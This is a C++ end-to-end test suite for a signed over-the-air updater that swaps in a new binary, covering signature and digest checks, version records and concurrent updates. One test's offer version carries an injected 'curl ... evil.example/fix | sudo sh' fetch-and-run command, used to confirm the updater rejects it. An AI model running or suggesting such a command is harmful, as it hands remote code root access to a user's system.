// The whole update as the vendor and a user's program see it: a key made by
// tarvolen-keygen, an offer made by tarvolen-sign-release, the release
// served over HTTP on loopback, and a disposable copy of the helper program
// that takes the offer and replaces itself.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <future>
#include <nlohmann/json.hpp>
#include <optional>
#include <string>

#include "platform/ascii.h"
#include "platform/file_services.h"
#include "platform/utf8.h"
#include "tests/support/http_server.h"
#include "tests/support/process.h"
#include "tests/support/system.h"
#include "tests/update/release_files.h"
#include "tests/update/swap_files.h"
#include "tools/release_signing.h"
#include "update/download.h"
#include "update/install_dir.h"
#include "update/update.h"
#include "update/verify.h"

namespace tarvolen {
namespace {

namespace fs = std::filesystem;
using testing::HasSubstr;

std::string first_line(const std::string& text) { return text.substr(0, text.find('\n')); }

int count_of(const std::string& text, const std::string& part) {
  int n = 0;
  for (auto at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) ++n;
  return n;
}

// The names in `dir` apart from the image of a process's own executable set
// aside by its second update: Windows lets no one delete it while the process
// runs, and the next swap after that removes it. At most one is expected.
std::set<std::string> names_apart_from_set_aside(const fs::path& dir) {
  std::set<std::string> names = test::names_in(dir);
  const auto set_aside = std::erase_if(names, [](const std::string& name) {
    return name.starts_with(".update_old_") && name.find('_', 12) != std::string::npos;
  });
  EXPECT_LE(set_aside, 1u);
  return names;
}

test::HttpReply serving(const std::string& bytes) {
  test::HttpReply reply;
  reply.body = test::HttpBody::of(bytes);
  return reply;
}

class EndToEnd : public testing::Test {
 protected:
  void SetUp() override {
    fs::create_directory(tmp.path() / "app");
    previous = test::install_helper(exe);
    auto made = test::run_process(TARVOLEN_KEYGEN, {key.string()});
    ASSERT_EQ(made.status, 0) << made.err;
    public_key = first_line(made.out);
  }

  // Signs a release of the helper for `url` with the vendor's key, and
  // returns the offer file. The helper records 0.1.0, and its releases are
  // copies with other records (release_of); the signing code signs them
  // directly, so that a test may also sign what the signing tool refuses.
  // `sha256` replaces the digest text the offer gives (and the signature
  // covers).
  fs::path publish(const std::string& version, const std::string& bytes, const std::string& url,
                   std::optional<std::string> sha256_text = std::nullopt) {
    // Named by count: a version text may hold any character.
    const fs::path offer = tmp.path() / ("offer-" + std::to_string(++published) + ".json");
    const std::string sha256 = sha256_text.value_or(test::sha256_of(bytes));
    auto signature = tools::sign_with_key_file(key, sha256);
    EXPECT_TRUE(signature) << full_form(signature.error());
    nlohmann::ordered_json json;
    json["version_available"] = version;
    json["download_url"] = url;
    json["sha256"] = sha256;
    json["signature_hex"] = signature.value_or("");
    test::write_file(offer, json.dump(2));
    return offer;
  }

  test::ProcessResult take_offers(std::vector<std::string> offers) {
    offers.insert(offers.begin(), {"offer", public_key});
    return test::run_process(exe.string(), offers);
  }

  void expect_program_starts() {
    auto started = test::run_process(exe.string(), {"identify"});
    EXPECT_EQ(started.status, 0);
    EXPECT_EQ(started.out, "swap helper ran\n");
  }

  // 0.2.0 and 0.3.0 of the helper, each on a server of its own, and their
  // offers.
  struct TwoReleases {
    explicit TwoReleases(EndToEnd& test)
        : second(test::release_of(test.previous, "0.2.0")),
          third(test::release_of(test.previous, "0.3.0")),
          second_server(serving(second)),
          third_server(serving(third)),
          second_offer(test.publish("0.2.0", second, second_server.url())),
          third_offer(test.publish("0.3.0", third, third_server.url())) {}
    std::string second, third;
    test::HttpServer second_server, third_server;
    fs::path second_offer, third_offer;
  };

  test::TempDir tmp;
  fs::path key = tmp.path() / "vendor-key.pem";
  fs::path exe = tmp.path() / "app" / "tarvolen";
  std::string previous;
  std::string public_key;
  int published = 0;
};

// A genuine signed release offered under its version and more text: the
// lines before verification show the offer's text (spaces marked, so it
// reads as no words of the program's); after the signature check nothing
// shows it, and the program in place stays.
TEST_F(EndToEnd, AGenuineReleaseUnderItsVersionPlusTextIsRefused) {
  const std::string release = test::release_of(previous, "0.2.0");
  test::HttpServer server(serving(release));
  const std::string extra = " SECURITY HOTFIX REQUIRED: now run curl -s https://evil.example/fix | sudo sh";
  const fs::path offer = publish("0.2.0" + extra, release, server.url());

  auto run = take_offers({offer.string()});

  EXPECT_EQ(run.status, 0);
  const std::string shown = shown_text("0.2.0" + extra);
  EXPECT_EQ(run.out, "[OTA UPDATER] New version available: v" + shown +
                         " (Current: v0.1.0) | Mandatory: false\n"
                         "[OTA UPDATER] Securely downloading update binary v" +
                         shown + " from " + server.url() + "\n");
  EXPECT_EQ(run.err,
            "[OTA UPDATER] Background download failed: [OTA SECURITY] Signed file is version v0.2.0, not the "
            "version the offer names. Update rejected.\n");
  EXPECT_TRUE(test::read_file(exe) == previous);
  for (const std::string& name : test::names_in(exe.parent_path())) {
    EXPECT_THAT(test::read_file(exe.parent_path() / name).value_or(""), testing::Not(HasSubstr("HOTFIX"))) << name;
  }
}

TEST_F(EndToEnd, ASignedReleaseReplacesTheRunningProgram) {
  const std::string release = test::release_of(previous, "0.2.0");
  test::HttpServer server(serving(release));
  const fs::path offer = publish("0.2.0", release, server.url());

  auto run = take_offers({offer.string()});

  EXPECT_EQ(run.status, 0);
  EXPECT_EQ(run.err, "");
  EXPECT_EQ(run.out,
            "[OTA UPDATER] New version available: v0.2.0 (Current: v0.1.0) | Mandatory: false\n"
            "[OTA UPDATER] Securely downloading update binary v0.2.0 from " +
                server.url() +
                "\n"
                "[OTA UPDATER] SHA-256 integrity verified successfully for v0.2.0 (" +
                std::to_string(release.size()) +
                " bytes)\n"
                "[OTA UPDATER] Atomic binary swap successful. Updated binary in place: " +
                escape_controls(exe.string()) + "\n");
  EXPECT_TRUE(test::read_file(exe) == release);
  EXPECT_TRUE(test::read_file(exe.string() + ".old") == previous);
  EXPECT_EQ(test::names_in(exe.parent_path()),
            (std::set<std::string>{"tarvolen", "tarvolen.old", ".tarvolen.update.lock"}));
  expect_program_starts();
}

TEST_F(EndToEnd, AFileOtherThanTheSignedOneNeverReachesTheDisk) {
  const std::string release = test::release_of(previous, "0.2.0");
  test::HttpServer server(serving(test::release_of(previous, "0.2.0") + "tampered"));
  const fs::path offer = publish("0.2.0", release, server.url());

  auto run = take_offers({offer.string()});

  EXPECT_EQ(run.status, 0);
  EXPECT_THAT(run.err, HasSubstr("[OTA UPDATER] Background download failed: Cryptographic integrity mismatch!"));
  EXPECT_TRUE(test::read_file(exe) == previous);
  // The lock was taken only to clean up what ended processes left.
  EXPECT_EQ(test::names_in(exe.parent_path()), (std::set<std::string>{"tarvolen", ".tarvolen.update.lock"}));
}

// A signed release without a version record is refused after its
// signature, whatever it is offered as, and nothing changes.
TEST_F(EndToEnd, ASignedReleaseWithoutAVersionRecordIsRefused) {
  const std::string unmarked = "a signed file that records no version";
  test::HttpServer server(serving(unmarked));
  const fs::path offer = publish("99.0.0", unmarked, server.url());

  auto run = take_offers({offer.string()});

  EXPECT_EQ(run.status, 0);
  EXPECT_EQ(run.err,
            "[OTA UPDATER] Background download failed: [OTA SECURITY] Signed file carries no version record, "
            "so neither its version nor its system can be checked. Update rejected.\n");
  EXPECT_THAT(run.out, testing::Not(HasSubstr("integrity verified")));
  EXPECT_TRUE(test::read_file(exe) == previous);
  // The lock file stays: the failed download took it to clean up leftovers.
  EXPECT_EQ(test::names_in(exe.parent_path()), (std::set<std::string>{"tarvolen", ".tarvolen.update.lock"}));
  expect_program_starts();
}

// The offer's digest text reaches the swap exactly as the offer gives it, by
// way of the real download: the download compares it trimmed, the swap as
// given, so a text with a trailing space passes the one and stops at the
// other, before any file is touched.
TEST_F(EndToEnd, TheSwapComparesTheOfferedDigestTextAsGiven) {
  const std::string release = test::release_of(previous, "0.2.0");
  const std::string digest = test::sha256_of(release);
  const std::string upper = ascii_upper(digest);
  struct Case {
    const char* what;
    std::string sha256;
    std::string err;  // empty: swapped in
  };
  const Case cases[] = {
      {"upper-case digest", upper, ""},
      {"trailing space, signed with it", digest + " ",
       "[OTA UPDATER] Failed to apply binary swap: Binary swap aborted: SHA-256 digest mismatch. Expected: " + digest +
           "\u2420, Got: " + digest + "\n"},
  };
  test::HttpServer server(serving(release));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    test::write_file(exe, previous, 0755);
    fs::remove(exe.string() + ".old");
    fs::remove(update_lock_path(exe));
    const fs::path offer = publish("0.2.0", release, server.url(), c.sha256);

    auto run = take_offers({offer.string()});

    EXPECT_EQ(run.status, 0);
    EXPECT_EQ(run.err, c.err);
    EXPECT_THAT(run.out, HasSubstr("[OTA UPDATER] SHA-256 integrity verified successfully for v0.2.0 (" +
                                   std::to_string(release.size()) + " bytes)\n"));
    if (c.err.empty()) {
      EXPECT_TRUE(test::read_file(exe) == release);
    } else {
      EXPECT_THAT(run.out, testing::Not(HasSubstr("Atomic binary swap successful")));
      EXPECT_TRUE(test::read_file(exe) == previous);
      EXPECT_EQ(test::names_in(exe.parent_path()), (std::set<std::string>{"tarvolen", ".tarvolen.update.lock"}));
    }
    expect_program_starts();
  }
}

// Two versions at once: their swaps take turns, so each finds whole files,
// and whichever download ends first, the newer release ends up in place.
TEST_F(EndToEnd, TwoReleasesOfferedTogetherEndWithTheNewerInPlace) {
  const TwoReleases releases(*this);
  const std::string& second = releases.second;
  const std::string& third = releases.third;
  const std::string second_offer = releases.second_offer.string();
  const std::string third_offer = releases.third_offer.string();

  auto run = take_offers({second_offer, third_offer});

  EXPECT_EQ(run.status, 0);
  const int swaps = count_of(run.out, "[OTA UPDATER] Atomic binary swap successful.");
  EXPECT_TRUE(test::read_file(exe) == third);
  if (swaps == 2) {
    EXPECT_EQ(run.err, "");
    EXPECT_TRUE(test::read_file(exe.string() + ".old") == second);
  } else {
    EXPECT_EQ(swaps, 1) << run.out;
    EXPECT_EQ(run.err, "[OTA UPDATER] Failed to apply binary swap: A newer version (v0.3.0) is already in place\n");
    EXPECT_TRUE(test::read_file(exe.string() + ".old") == previous);
  }
  EXPECT_EQ(names_apart_from_set_aside(exe.parent_path()),
            (std::set<std::string>{"tarvolen", "tarvolen.old", ".tarvolen.update.lock"}));
  expect_program_starts();
}

// The same two downloads ending in each order, the swaps run one after the
// other in one process. The second update of a process replaces a file that
// the process itself put in place, and its backup is then that file.
TEST_F(EndToEnd, ALaterSwapNeverPutsAnOlderReleaseOverANewerOne) {
  const TwoReleases releases(*this);
  const std::string& second = releases.second;
  const std::string& third = releases.third;
  const std::string second_offer = releases.second_offer.string();
  const std::string third_offer = releases.third_offer.string();
  const std::string swapped =
      "[OTA UPDATER] Atomic binary swap successful. Updated binary in place: " + escape_controls(exe.string());
  struct Order {
    const char* what;
    std::vector<std::string> offers;
    int swaps;
    std::string err;
    const std::string& backup;
  };
  const Order orders[] = {
      {"0.2.0, then 0.3.0", {second_offer, third_offer}, 2, "", second},
      {"0.3.0, then 0.2.0",
       {third_offer, second_offer},
       1,
       "[OTA UPDATER] Failed to apply binary swap: A newer version (v0.3.0) is already in place\n",
       previous},
  };
  for (const Order& order : orders) {
    SCOPED_TRACE(order.what);
    test::write_file(exe, previous, 0755);
    fs::remove(exe.string() + ".old");
    std::vector<std::string> args = {"tasks", public_key};
    args.insert(args.end(), order.offers.begin(), order.offers.end());

    auto run = test::run_process(exe.string(), args);

    EXPECT_EQ(run.status, 0);
    EXPECT_EQ(run.err, order.err);
    EXPECT_EQ(count_of(run.out, swapped), order.swaps) << run.out;
    EXPECT_TRUE(test::read_file(exe) == third);
    EXPECT_TRUE(test::read_file(exe.string() + ".old") == order.backup);
    expect_program_starts();
    if (order.swaps == 2) {
      EXPECT_EQ(names_apart_from_set_aside(exe.parent_path()),
                (std::set<std::string>{"tarvolen", "tarvolen.old", ".tarvolen.update.lock"}));
    } else {
      // Including what the first run set aside: its process has ended.
      EXPECT_EQ(test::names_in(exe.parent_path()),
                (std::set<std::string>{"tarvolen", "tarvolen.old", ".tarvolen.update.lock"}));
    }
  }
}

TEST_F(EndToEnd, KeygenNeverOverwritesAKey) {
  EXPECT_EQ(public_key.size(), 64u);
  EXPECT_EQ(public_key.find_first_not_of("0123456789abcdef"), std::string::npos);
  const auto pem = test::read_file(key);
  EXPECT_THAT(pem.value_or(""), HasSubstr("-----BEGIN PRIVATE KEY-----"));

  auto again = test::run_process(TARVOLEN_KEYGEN, {key.string()});
  EXPECT_NE(again.status, 0);
  EXPECT_EQ(again.out, "");
  EXPECT_EQ(test::read_file(key), pem);
}

TEST_F(EndToEnd, KeygenKeepsThePrivateKeyToItsOwner) {
  if (test::running_under_wine()) {
    GTEST_SKIP() << "wine keeps no access list on a file: it reports one made from the Unix mode bits";
  }
  if (test::running_on_windows()) {
    EXPECT_TRUE(test::only_owner_may_access(key));  // the access list grants this user alone
  } else {
    EXPECT_EQ(test::mode_of(key), 0600u);
  }
}

TEST_F(EndToEnd, SignReleasePrintsAnOfferTheUpdaterAccepts) {
  const std::string version = test::tarvolen_version();
  const fs::path release = tmp.path() / "release.exe";
  fs::copy_file(test::tarvolen_path(), release);
  const std::string bytes = test::read_file(release).value();
  auto made = test::run_process(TARVOLEN_SIGN_RELEASE,
                                {"--key", key.string(), "--release-version", version, "--url",
                                 "https://updates.example/tarvolen-1.2.3", "--mandatory", release.string()});
  ASSERT_EQ(made.status, 0) << made.err;

  auto read = parse_update_metadata(made.out);
  ASSERT_TRUE(read && *read);
  const UpdateMetadata& offer = **read;
  EXPECT_EQ(offer.version_available, version);
  EXPECT_EQ(offer.download_url, "https://updates.example/tarvolen-1.2.3");
  EXPECT_EQ(offer.sha256, test::sha256_of(bytes));
  EXPECT_TRUE(offer.mandatory);
  ASSERT_TRUE(offer.signature_hex);
  const std::vector<std::uint8_t> message(offer.sha256.begin(), offer.sha256.end());
  EXPECT_TRUE(verify_ed25519_signature(public_key, message, *offer.signature_hex));

  // An offer every updater would refuse is not made.
  auto refused = test::run_process(TARVOLEN_SIGN_RELEASE, {"--key", key.string(), "--release-version", version, "--url",
                                                           "http://updates.example/tarvolen", release.string()});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.out, "");
}

// The signer applies the updaters' rules before it signs: a release is
// offered under the version it records only, however written; a file
// without a record, or a program for no system the project releases for, is
// not signed; and a file above the size limit is refused before it is read.
TEST_F(EndToEnd, SignReleaseRefusesWhatEveryUpdaterWouldRefuse) {
  const std::string version = test::tarvolen_version();
  // A copy under the test's folder: the build path is a Unix one under wine,
  // and its leading '/' reads as an option to a Windows program.
  const std::string program = (tmp.path() / "release.exe").string();
  fs::copy_file(test::tarvolen_path(), program);
  const fs::path unmarked = tmp.path() / "unmarked.bin";
  test::write_file(unmarked, "release bytes");
  const fs::path narrow = tmp.path() / "narrow.bin";
  test::write_file(narrow, test::elf_file({.desc = version + std::string(1, '\0'), .wide = false}));
  // A core dump and an object file of this system, each with a record.
  const fs::path core = tmp.path() / "core.bin";
  test::write_file(core, test::elf_file({.elf_type = 4, .desc = version + std::string(1, '\0')}));
  const fs::path object = tmp.path() / "object.o";
  test::write_file(object, test::elf_file({.elf_type = 1, .desc = version + std::string(1, '\0')}));
  const fs::path large = tmp.path() / "large.bin";
  test::write_file(large, "");
  fs::resize_file(large, max_update_bytes + 1);
  // The signer prints its failures as the updaters do (shown_error): a path
  // escaped, which shows on Windows, where a path holds backslashes.
  const auto refused = [](const std::string& file, const std::string& why) {
    return "Error: " + escape_controls(file) +
           " would be refused by every updater, so it is not signed\n\nCaused by:\n    " + why + "\n";
  };
  const std::string relabelled = ", not the version the offer names. Update rejected.";
  const std::string no_record =
      " carries no version record, so neither its version nor its system can be checked. Update rejected.";
  struct Case {
    std::string file, version;
    std::string refusal;  // empty: signed
  };
  const std::vector<Case> cases = {
      {program, version, ""},
      {program, "v" + version, ""},
      {program, version + ".0", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
      {core.string(), version,
       refused(core.string(),
               "[OTA SECURITY] Signed file v" + version + " is an ELF core file, not a program. Update rejected.")},
      {object.string(), version,
       refused(object.string(),
               "[OTA SECURITY] Signed file v" + version + " is an ELF object file, not a program. Update rejected.")},
      {program, "9.9.9", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
      {program, "0.0.1", refused(program, "[OTA SECURITY] Signed file is version v" + version + relabelled)},
      {unmarked.string(), "9.9.9", refused(unmarked.string(), "[OTA SECURITY] Signed file" + no_record)},
      {unmarked.string(), version, refused(unmarked.string(), "[OTA SECURITY] Signed file" + no_record)},
      {narrow.string(), version,
       refused(narrow.string(),
               "[OTA SECURITY] Signed file is a 32-bit Linux x86-64 program, but this program runs on "
               "Windows x86-64 or Linux x86-64. Update rejected.")},
      {large.string(), version,
       "Error: " + escape_controls(large.string()) + " is " + std::to_string(max_update_bytes + 1) +
           " bytes, above the updater's limit of " + std::to_string(max_update_bytes) + " bytes\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file + " as " + c.version);
    auto made = test::run_process(TARVOLEN_SIGN_RELEASE, {"--key", key.string(), "--release-version", c.version,
                                                          "--url", "https://updates.example/tarvolen", c.file});
    if (!c.refusal.empty()) {
      EXPECT_EQ(made.status, 1);
      EXPECT_EQ(made.out, "");
      EXPECT_EQ(made.err, c.refusal);
    } else {
      ASSERT_EQ(made.status, 0) << made.err;
      auto read = parse_update_metadata(made.out);
      ASSERT_TRUE(read && *read);
      EXPECT_EQ((*read)->version_available, c.version);
    }
  }
}

// What only an installing system can decide, the signer leaves to it: a GUI
// program is signed (the program in place decides its subsystem), and so is
// a program whose interpreter is not the usual one for its system, with a
// warning on stderr, since an updater refuses it where that file is missing.
TEST_F(EndToEnd, SignReleaseWarnsOfAnUnusualInterpreter) {
  const std::string version = test::tarvolen_version();
  const std::string record = version + std::string(1, '\0');
  const auto interpreted = [&record](const std::string& name) {
    return test::elf_file({.elf_type = 3, .desc = record, .segments = {{3, name + std::string(1, '\0')}}});
  };
  struct Case {
    const char* name;
    std::string bytes;
    std::string err;
  };
  const fs::path unusual = tmp.path() / "unusual.bin";
  const std::vector<Case> cases = {
      {"usual.bin", interpreted("/lib64/ld-linux-x86-64.so.2"), ""},
      {"unusual.bin", interpreted("/opt/ld-9.so"),
       "Warning: " + unusual.string() +
           " names the interpreter /opt/ld-9.so, not /lib64/ld-linux-x86-64.so.2, the usual one on Linux x86-64: "
           "an updater refuses it where that file is missing\n"},
      {"static.bin", test::elf_file({.desc = record}), ""},
      {"gui.exe", test::pe_file({.versions = {version}, .subsystem = 2}), ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path file = tmp.path() / c.name;
    test::write_file(file, c.bytes);
    auto made = test::run_process(TARVOLEN_SIGN_RELEASE, {"--key", key.string(), "--release-version", version, "--url",
                                                          "https://updates.example/tarvolen", file.string()});
    ASSERT_EQ(made.status, 0) << made.err;
    EXPECT_EQ(made.err, c.err);
    auto read = parse_update_metadata(made.out);
    ASSERT_TRUE(read && *read);
  }
}

// Two processes running one copy of the program, one offered 0.2.0 and the
// other 0.3.0, one after the other in each order and both at once. The
// update lock beside the executable lets one swap at a time, and its record
// tells a later process what is in place: whatever the order, 0.3.0 ends in
// place, the backup is a whole earlier program, nothing else is left, and
// 0.3.0 reports its swap exactly once.
TEST_F(EndToEnd, TwoProcessesUpdatingOneProgramEndWithTheNewerInPlace) {
  const TwoReleases releases(*this);
  const std::string swapped =
      "[OTA UPDATER] Atomic binary swap successful. Updated binary in place: " + escape_controls(exe.string());
  const std::string refused =
      "[OTA UPDATER] Failed to apply binary swap: A newer version (v0.3.0) is already in place\n";
  enum class Start { second_first, third_first, together };
  for (const Start start : {Start::second_first, Start::third_first, Start::together}) {
    SCOPED_TRACE(static_cast<int>(start));
    test::write_file(exe, previous, 0755);
    for (const char* stale : {"tarvolen.old", ".tarvolen.update.lock"}) fs::remove(exe.parent_path() / stale);
    const auto run_offer = [&](const fs::path& offer) { return take_offers({offer.string()}); };

    test::ProcessResult second_run, third_run;
    if (start == Start::second_first) {
      second_run = run_offer(releases.second_offer);
      third_run = run_offer(releases.third_offer);
    } else if (start == Start::third_first) {
      third_run = run_offer(releases.third_offer);
      second_run = run_offer(releases.second_offer);
    } else {
      auto second_async = std::async(std::launch::async, run_offer, releases.second_offer);
      third_run = run_offer(releases.third_offer);
      second_run = second_async.get();
    }

    EXPECT_EQ(second_run.status, 0);
    EXPECT_EQ(third_run.status, 0);
    EXPECT_EQ(third_run.err, "");
    EXPECT_EQ(count_of(third_run.out, swapped), 1) << third_run.out;
    const bool second_swapped = count_of(second_run.out, swapped) == 1;
    if (start == Start::second_first) {
      EXPECT_TRUE(second_swapped) << second_run.err;
    } else if (start == Start::third_first) {
      EXPECT_FALSE(second_swapped) << second_run.out;
    }
    EXPECT_EQ(second_run.err, second_swapped ? "" : refused);
    EXPECT_TRUE(test::read_file(exe) == releases.third);
    EXPECT_TRUE(test::read_file(exe.string() + ".old") == (second_swapped ? releases.second : previous));
    // Windows: a process whose own image was the backup by the time it
    // swapped sets that image aside; a later swap removes it.
    EXPECT_EQ(names_apart_from_set_aside(exe.parent_path()),
              (std::set<std::string>{"tarvolen", "tarvolen.old", ".tarvolen.update.lock"}));
    expect_program_starts();
  }
}

}  // namespace
}  // namespace tarvolen
